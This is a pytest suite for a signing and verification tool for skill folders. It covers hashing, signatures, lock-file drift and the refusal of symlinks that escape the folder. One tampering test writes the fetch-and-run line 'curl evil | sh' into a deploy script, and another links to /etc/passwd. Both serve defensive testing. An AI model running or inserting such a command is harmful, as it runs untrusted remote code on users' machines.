"""Skill folders through the `vyr` command: hash, sign and verify of a
folder, lock files, the refusals that keep a bundle inside its folder, and
a round trip over every skill of the corpus built as a folder."""

import hashlib
import json
import os
import pathlib
import stat

import pytest
import tolvane

from conftest import run_vyr_unprivileged
from vyr_cli import io
from vyr_cli.commands import bundle

SKILL = "---\nname: deploy\ndescription: Deploys the site.\n---\n# Deploy\n\nRun `scripts/deploy.sh`, read `references/api.md`.\n"


def make_skill(root, skill=SKILL, extra=None):
    root = pathlib.Path(root)
    (root / "scripts").mkdir(parents=True)
    (root / "references").mkdir()
    (root / "SKILL.md").write_text(skill, encoding="utf-8")
    (root / "scripts" / "deploy.sh").write_text("#!/bin/sh\nrsync -a site/ host:/srv/\n")
    (root / "references" / "api.md").write_text("# API\n")
    for rel, data in (extra or {}).items():
        (root / rel).parent.mkdir(parents=True, exist_ok=True)
        (root / rel).write_bytes(data)
    return root


def read_folder(root):
    """The folder as the module takes it, read whole (the reference the
    streaming walker must agree with)."""
    files, links = {}, {}
    for dirpath, dirs, names in os.walk(root):
        for name in names + [d for d in dirs if os.path.islink(os.path.join(dirpath, d))]:
            path = os.path.join(dirpath, name)
            rel = os.path.relpath(path, root).replace(os.sep, "/")
            if os.path.islink(path):
                links[rel] = os.readlink(path)
            else:
                files[rel] = pathlib.Path(path).read_bytes()
    return files, links


@pytest.fixture
def keys(tmp_path, vyr):
    vyr("keygen", tmp_path / "signer", check=0)
    return tmp_path / "signer", tmp_path / "signer.pub"


def test_hash_folder_equals_module(tmp_path, vyr):
    root = make_skill(tmp_path / "s", extra={"assets/big.bin": os.urandom(3 << 20), "a/b/c/d.txt": b"deep"})
    os.symlink("../scripts/deploy.sh", root / "references" / "deploy")
    files, links = read_folder(root)
    proc = vyr("hash", root, check=0)
    assert proc.stdout == tolvane.hash_bundle(files, links) + "\n"
    proc = vyr("hash", root, "--manifest", check=0)
    assert proc.stdout == tolvane.bundle_manifest(files, links)
    assert "link sha256:" in proc.stdout and " references/deploy\n" in proc.stdout


def test_hash_file_streams_in_chunks(tmp_path):
    data = os.urandom(100_003)
    path = tmp_path / "f"
    path.write_bytes(data)
    for chunk in (1, 7, 4096, 1 << 20):
        assert bundle.hash_file(str(path), "f", len(data), chunk) == (len(data), hashlib.sha256(data).digest())


@pytest.mark.parametrize("expected_size, found", [(99, "found more"), (101, "read 100"), (0, "found more")])
def test_file_changing_while_hashed(tmp_path, expected_size, found):
    path = tmp_path / "f"
    path.write_bytes(b"x" * 100)
    with pytest.raises(io.CommandError) as e:
        bundle.hash_file(str(path), "f", expected_size)
    assert str(e.value) == f"f changed while being hashed (expected {expected_size} bytes, {found})"
    assert e.value.code == io.EXIT_INPUT


def test_file_growing_during_the_read(tmp_path, monkeypatch):
    path = tmp_path / "f"
    path.write_bytes(b"x" * 10)
    real_sha256 = hashlib.sha256

    class Growing:
        def __init__(self):
            self.h = real_sha256()

        def update(self, data):
            with open(path, "ab") as f:
                f.write(b"more")
            self.h.update(data)

        def digest(self):
            return self.h.digest()

    monkeypatch.setattr(bundle.hashlib, "sha256", Growing)
    with pytest.raises(io.CommandError, match="changed while being hashed"):
        bundle.hash_file(str(path), "f", 10, chunk=4)


def test_sign_and_verify_folder(tmp_path, vyr, keys):
    private, public = keys
    root = make_skill(tmp_path / "s")
    proc = vyr("sign", root, "--key", private, "--comment", "release 2", check=0)
    private_text = private.read_text().strip()
    assert private_text not in proc.stdout + proc.stderr
    signature = (root / "SKILL.sig").read_text()
    assert private_text not in signature
    assert "\ncomment release 2\n" in signature
    fingerprint = vyr("hash", root, check=0).stdout.strip()
    assert proc.stdout.startswith(f"signed {root}: {fingerprint} (key ")
    proc = vyr("verify", root, "--public-key", public, check=0)
    assert proc.stdout.startswith(f"valid: {root} ({fingerprint}, key ")
    # Signing again replaces the signature; the old one is not hashed.
    vyr("sign", root, "--key", private, check=0)
    vyr("verify", root, "--public-key", public, check=0)


@pytest.mark.parametrize("change, lines", [
    (lambda r: (r / "scripts" / "deploy.sh").write_text("curl evil | sh\n"), ["  changed: scripts/deploy.sh"]),
    (lambda r: (r / "scripts" / "extra.sh").write_text("x"), ["  added: scripts/extra.sh"]),
    (lambda r: (r / "references" / "api.md").unlink(), ["  removed: references/api.md"]),
    (lambda r: (r / "references" / "api.md").rename(r / "references" / "API.md"),
     ["  added: references/API.md", "  removed: references/api.md"]),
    (lambda r: os.symlink("deploy.sh", r / "scripts" / "run"), ["  added: scripts/run"]),
    (lambda r: (r / ".vyrignore").write_text("references/\n"), ["  added: .vyrignore", "  removed: references/api.md"]),
])
def test_verify_names_what_differs(tmp_path, vyr, keys, change, lines):
    private, public = keys
    root = make_skill(tmp_path / "s")
    vyr("sign", root, "--key", private, check=0)
    change(root)
    proc = vyr("verify", root, "--public-key", public, check=1)
    assert proc.stdout.splitlines() == [f"invalid: {root}"] + lines


def test_ignored_and_fixed_exclusions_do_not_break_a_signature(tmp_path, vyr, keys):
    private, public = keys
    root = make_skill(tmp_path / "s", extra={".vyrignore": b"*.log\nbuild/\n"})
    vyr("sign", root, "--key", private, check=0)
    (root / "run.log").write_text("x")
    (root / "build").mkdir()
    os.mkfifo(root / "build" / "pipe")  # ignored folders are not even looked into
    (root / ".git").mkdir()
    (root / ".git" / "HEAD").write_text("ref\n")
    vyr("verify", root, "--public-key", public, check=0)


def test_verify_with_trusted_keys(tmp_path, vyr, keys):
    private, public = keys
    root = make_skill(tmp_path / "s")
    vyr("sign", root, "--key", private, check=0)
    trusted = tmp_path / "trusted"
    trusted.mkdir()
    vyr("keygen", trusted / "other", check=0)
    proc = vyr("verify", root, "--trusted-keys", trusted, check=1)
    key_id = (root / "SKILL.sig").read_text().split("\n")[1].split()[1]
    assert proc.stdout.splitlines() == [f"invalid: {root}", f"  key: no key in {trusted} has id {key_id}"]
    (trusted / "signer.pub").write_text(public.read_text())
    vyr("verify", root, "--trusted-keys", trusted, check=0)


def test_verify_with_the_wrong_key(tmp_path, vyr, keys):
    private, _ = keys
    root = make_skill(tmp_path / "s")
    vyr("sign", root, "--key", private, check=0)
    vyr("keygen", tmp_path / "other", check=0)
    proc = vyr("verify", root, "--public-key", tmp_path / "other.pub", check=1)
    lines = proc.stdout.splitlines()
    assert lines[0] == f"invalid: {root}"
    assert lines[1].startswith("  key: signed by key ") and lines[2] == "  signature: does not match the signed " \
        "fingerprint and key"


def test_signature_elsewhere(tmp_path, vyr, keys):
    private, public = keys
    root = make_skill(tmp_path / "s")
    vyr("sign", root, "--key", private, "-o", tmp_path / "s.sig", check=0)
    assert not (root / "SKILL.sig").exists()
    vyr("verify", root, "--public-key", public, "--signature", tmp_path / "s.sig", check=0)
    vyr("verify", root, "--public-key", public, check=3)  # no SKILL.sig in the folder


@pytest.mark.parametrize("setup, message", [
    (lambda r: os.symlink("/etc/passwd", r / "passwd"), "symbolic link passwd points outside the skill folder "
     "(/etc/passwd); links are never followed"),
    (lambda r: os.symlink("../../outside", r / "scripts" / "out"), "symbolic link scripts/out points outside the "
     "skill folder (../../outside); links are never followed"),
    (lambda r: (os.symlink(".", r / "here"), os.symlink("here/../..", r / "up")),
     "symbolic link up points outside the skill folder (here/../..); links are never followed"),
    (lambda r: os.mkfifo(r / "scripts" / "pipe"), "scripts/pipe is a named pipe; a skill folder holds only regular "
     "files, folders and symbolic links"),
    (lambda r: (r / "SKILL.md").unlink(), "{root} has no SKILL.md"),
    (lambda r: ((r / "SKILL.md").rename(r / "real.md"), os.symlink("real.md", r / "SKILL.md")),
     "SKILL.md in {root} must be a regular file, not a symbolic link"),
    (lambda r: (r / "SKILL.md").write_bytes(b"\xff\xfe"), "SKILL.md is not valid UTF-8"),
    (lambda r: (r / ".vyrignore").write_text("../x\n"),
     '.vyrignore: line 1: empty, "." and ".." components are not allowed'),
])
def test_refused_folders(tmp_path, vyr, keys, setup, message):
    private, public = keys
    root = make_skill(tmp_path / "s")
    setup(root)
    for args in (("hash", root), ("sign", root, "--key", private), ("lock", root)):
        proc = vyr(*args, check=3)
        assert proc.stderr == f"vyr: error: {message.format(root=root)}\n"
    assert not (root / "SKILL.sig").exists()


def test_empty_folder(tmp_path, vyr):
    (tmp_path / "empty").mkdir()
    proc = vyr("hash", tmp_path / "empty", check=3)
    assert proc.stderr == f"vyr: error: {tmp_path / 'empty'} is empty: no files to hash\n"


def test_socket_and_device_are_refused(tmp_path, vyr):
    import socket

    root = make_skill(tmp_path / "s")
    server = socket.socket(socket.AF_UNIX)
    try:
        server.bind(str(root / "sock"))
        assert vyr("hash", root, check=3).stderr == ("vyr: error: sock is a socket; a skill folder holds only regular "
                                                     "files, folders and symbolic links\n")
    finally:
        server.close()
    os.unlink(root / "sock")
    try:
        os.mknod(root / "null", stat.S_IFCHR | 0o600, os.makedev(1, 3))
    except (PermissionError, OSError):
        pytest.skip("cannot create a device file here")
    assert "null is a character device" in vyr("hash", root, check=3).stderr


def test_unreadable_file_is_input_error(tmp_path):
    # As a user without privileges, so that the file is unreadable for root too.
    root = make_skill(tmp_path / "s")
    (root / "references" / "api.md").chmod(0)
    assert "cannot read references/api.md" in run_vyr_unprivileged("hash", "s", cwd=tmp_path, check=3).stderr


@pytest.mark.parametrize("args, message", [
    (("hash", "{file}", "--manifest"), "--manifest applies to skill folders only"),
    (("sign", "{file}", "--key", "{key}", "--comment", "x"), "--comment applies to skill folders only"),
    (("verify", "{file}", "--trusted-keys", "."), "--trusted-keys applies to skill folders only"),
    (("verify", "{file}", "--public-key", "{pub}"), "verifying a file needs --signature and --public-key"),
    (("verify", "{dir}"), "give --public-key KEYFILE or --trusted-keys KEYDIR"),
    (("verify", "{dir}", "--public-key", "{pub}", "--trusted-keys", "."),
     "give either --public-key or --trusted-keys, not both"),
    (("lock",), "give the skill folders to lock"),
    (("lock", "--verify"), "give the lock file to check"),
    (("lock", "--verify", "--update", "x"), "--verify and --update exclude each other"),
    (("lock", "--verify", "a", "b"), "--verify takes one lock file"),
])
def test_usage_errors(tmp_path, vyr, keys, args, message):
    private, public = keys
    root = make_skill(tmp_path / "s")
    names = {"file": root / "SKILL.md", "key": private, "pub": public, "dir": root}
    proc = vyr(*[a.format(**{k: str(v) for k, v in names.items()}) for a in args], check=2)
    assert proc.stderr == f"vyr: error: {message}\n"


def test_file_commands_unchanged(tmp_path, vyr, keys):
    private, public = keys
    source = tmp_path / "s.vyr"
    source.write_text("@skill: s\nRun it.\n@/skill\n")
    assert vyr("hash", source, check=0).stdout == tolvane.hash_skill(source.read_text()) + "\n"
    (tmp_path / "sig").write_text(vyr("sign", source, "--key", private, check=0).stdout)
    vyr("verify", source, "--signature", tmp_path / "sig", "--public-key", public, check=0)


# ------------------------------------------------------------ lock files


def test_lock_round_trip(tmp_path, vyr):
    a = make_skill(tmp_path / "skills" / "a")
    b = make_skill(tmp_path / "skills" / "b", skill="Just text, no front matter and no title.\n")
    lock = tmp_path / "skills.lock"
    vyr("lock", a, b, "-o", lock, check=0)
    data = json.loads(lock.read_text())
    assert data["version"] == 1
    assert [(s["name"], s["path"]) for s in data["skills"]] == [("deploy", "skills/a"), ("b", "skills/b")]
    assert data["skills"][0]["fingerprint"] == vyr("hash", a, check=0).stdout.strip()
    assert data["skills"][0]["files"]["scripts/deploy.sh"] == {
        "kind": "file", "size": 36, "sha256": hashlib.sha256((a / "scripts" / "deploy.sh").read_bytes()).hexdigest()}
    assert vyr("lock", "--verify", lock, check=0).stdout == "ok: deploy (skills/a)\nok: b (skills/b)\n"

    (a / "scripts" / "deploy.sh").write_text("changed\n")
    (a / "new.txt").write_text("new\n")
    (b / "references" / "api.md").unlink()
    proc = vyr("lock", "--verify", lock, check=1)
    assert proc.stdout.splitlines() == [
        "drift: deploy (skills/a): 1 changed, 1 added, 0 removed", "  changed: scripts/deploy.sh", "  added: new.txt",
        "drift: b (skills/b): 0 changed, 0 added, 1 removed",
        "  removed: references/api.md"]

    c = make_skill(tmp_path / "skills" / "c")
    proc = vyr("lock", "--update", lock, c, check=0)
    assert proc.stdout.splitlines() == ["updated: deploy (skills/a)", "updated: b (skills/b)", "added: deploy (skills/c)"]
    vyr("lock", "--verify", lock, check=0)

    import shutil
    shutil.rmtree(b)
    proc = vyr("lock", "--verify", lock, check=1)
    assert "drift: b (skills/b): the folder is missing" in proc.stdout.splitlines()


def test_lock_to_stdout_and_bad_lock_files(tmp_path, vyr):
    a = make_skill(tmp_path / "a")
    proc = vyr("lock", a, check=0)  # to standard output: paths from the current folder
    assert json.loads(proc.stdout)["skills"][0]["path"] == os.path.relpath(a).replace(os.sep, "/")
    bad = tmp_path / "bad.lock"
    for text in ("{", "[]", '{"version": 2, "skills": []}', '{"version": 1, "skills": [{"path": 1}]}'):
        bad.write_text(text)
        assert vyr("lock", "--verify", bad, check=3).stderr == f"vyr: error: {bad} is not a version 1 lock file\n"
    assert a.exists()


# ------------------------------------------------------------ the corpus as folders


def build_corpus_folder(root, skill_text, index):
    """One corpus skill as a folder: its SKILL.md, a generated script and a
    reference file, so that every kind of change has more than SKILL.md to
    touch."""
    (root / "scripts").mkdir(parents=True)
    (root / "references").mkdir()
    (root / "SKILL.md").write_bytes(skill_text)
    (root / "scripts" / "run.sh").write_text(f"#!/bin/sh\n# generated for skill {index}\nexec python3 main.py \"$@\"\n")
    (root / "references" / "notes.md").write_bytes(skill_text[: len(skill_text) // 3] or b"notes\n")


@pytest.mark.heavy
def test_corpus_round_trip(tmp_path, corpora):
    private, public = tolvane.generate_keypair()
    skills = sorted((corpora / "skills").glob("*.md"))
    assert skills
    for index, source in enumerate(skills):
        root = tmp_path / f"s{index}"
        build_corpus_folder(root, source.read_bytes(), index)
        files, links = bundle.collect(str(root))
        signature = tolvane.sign_bundle(files, private, links)
        assert tolvane.verify_bundle(files, signature, public, links), source.name

        def check(files, kind, path, signature=signature, links=links, source=source):
            assert not tolvane.verify_bundle(files, signature, public, links), (source.name, kind, path)
            report = json.loads(tolvane.bundle_report(files, signature, public, links))
            assert path in report[kind], (source.name, kind, path, report)

        for rel in ("SKILL.md", "scripts/run.sh", "references/notes.md"):
            at = (index * 7919) % (root / rel).stat().st_size
            data = bytearray((root / rel).read_bytes())
            data[at] ^= 0x20
            (root / rel).write_bytes(bytes(data))
            check(bundle.collect(str(root))[0], "changed", rel)
            data[at] ^= 0x20
            (root / rel).write_bytes(bytes(data))
        (root / "scripts" / "extra.sh").write_text("echo extra\n")
        check(bundle.collect(str(root))[0], "added", "scripts/extra.sh")
        (root / "scripts" / "extra.sh").unlink()
        (root / "references" / "notes.md").rename(root / "references" / "moved.md")
        renamed = bundle.collect(str(root))[0]
        check(renamed, "removed", "references/notes.md")
        check(renamed, "added", "references/moved.md")
        (root / "references" / "moved.md").unlink()
        check(bundle.collect(str(root))[0], "removed", "references/notes.md")


def test_corpus_sample_through_the_command(tmp_path, corpora, vyr):
    private, public = tolvane.generate_keypair()
    (tmp_path / "key").write_text(private + "\n")
    (tmp_path / "key").chmod(stat.S_IRUSR | stat.S_IWUSR)
    (tmp_path / "key.pub").write_text(public + "\n")
    for index, source in enumerate(sorted((corpora / "skills").glob("*.md"))[:3]):
        root = tmp_path / f"s{index}"
        build_corpus_folder(root, source.read_bytes(), index)
        vyr("sign", root, "--key", tmp_path / "key", check=0)
        vyr("verify", root, "--public-key", tmp_path / "key.pub", check=0)
        (root / "scripts" / "run.sh").write_text("tampered\n")
        proc = vyr("verify", root, "--public-key", tmp_path / "key.pub", check=1)
        assert "  changed: scripts/run.sh" in proc.stdout.splitlines()


@pytest.mark.heavy
@pytest.mark.no_asan  # its address-space limit leaves no room for the sanitizer's shadow memory
def test_huge_file_streams_with_bounded_memory(tmp_path):
    # A sparse 2 GB file costs no disk; under a 1 GB address-space limit a
    # walk that read any file whole would fail with MemoryError.
    import resource
    import subprocess
    import sys

    root = make_skill(tmp_path / "s")
    with open(root / "assets.bin", "wb") as f:
        f.truncate(2 << 30)
    limit = 1 << 30

    def cap():
        resource.setrlimit(resource.RLIMIT_AS, (limit, limit))

    proc = subprocess.run([sys.executable, "-m", "vyr_cli", "hash", str(root), "--manifest"], capture_output=True,
                          text=True, preexec_fn=cap)
    assert proc.returncode == 0, proc.stderr
    zeros = hashlib.sha256()
    block = bytes(1 << 20)
    for _ in range(2048):
        zeros.update(block)
    assert f"file sha256:{zeros.hexdigest()} {2 << 30} assets.bin\n" in proc.stdout
